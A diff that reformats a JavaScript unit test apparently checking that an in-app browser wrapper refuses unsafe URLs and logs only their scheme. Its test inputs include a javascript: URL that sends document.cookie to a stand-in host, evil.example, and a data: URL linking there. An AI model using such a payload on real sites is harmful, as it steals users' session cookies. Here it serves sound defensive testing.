@@ -63,21 +63,18 @@ describe('InAppBrowser.open', () => {
     'javascript:location="https://evil.example/?c="+document.cookie',
     'qxapp://signin?redirect=https://id.example.com/authorize',
     'data:text/html,<a href="http://evil.example">go</a>',
-  ])(
-    'opens nothing for %s and logs only its scheme',
-    async (url) => {
-      const warn = vi.spyOn(console, 'warn').mockImplementation(() => {});
-      await InAppBrowser.checkAvailability();
-      await expect(InAppBrowser.open(url)).resolves.toBeUndefined();
-      await expect(InAppBrowser.openAuth(url)).resolves.toEqual({ type: 'cancel' });
-      expect(browser.open).not.toHaveBeenCalled();
-      expect(browser.openAuth).not.toHaveBeenCalled();
-      expect(system.openURL).not.toHaveBeenCalled();
-      const logged = warn.mock.calls.flat().join(' ');
-      expect(logged).toContain(url.split(':')[0]);
-      expect(logged).not.toContain(url.slice(url.indexOf(':') + 1));
-    },
-  );
+  ])('opens nothing for %s and logs only its scheme', async (url) => {
+    const warn = vi.spyOn(console, 'warn').mockImplementation(() => {});
+    await InAppBrowser.checkAvailability();
+    await expect(InAppBrowser.open(url)).resolves.toBeUndefined();
+    await expect(InAppBrowser.openAuth(url)).resolves.toEqual({ type: 'cancel' });
+    expect(browser.open).not.toHaveBeenCalled();
+    expect(browser.openAuth).not.toHaveBeenCalled();
+    expect(system.openURL).not.toHaveBeenCalled();
+    const logged = warn.mock.calls.flat().join(' ');
+    expect(logged).toContain(url.split(':')[0]);
+    expect(logged).not.toContain(url.slice(url.indexOf(':') + 1));
+  });
 
   it('passes failures on to the caller', async () => {
     system.openURL.mockRejectedValue(new Error('no handler'));
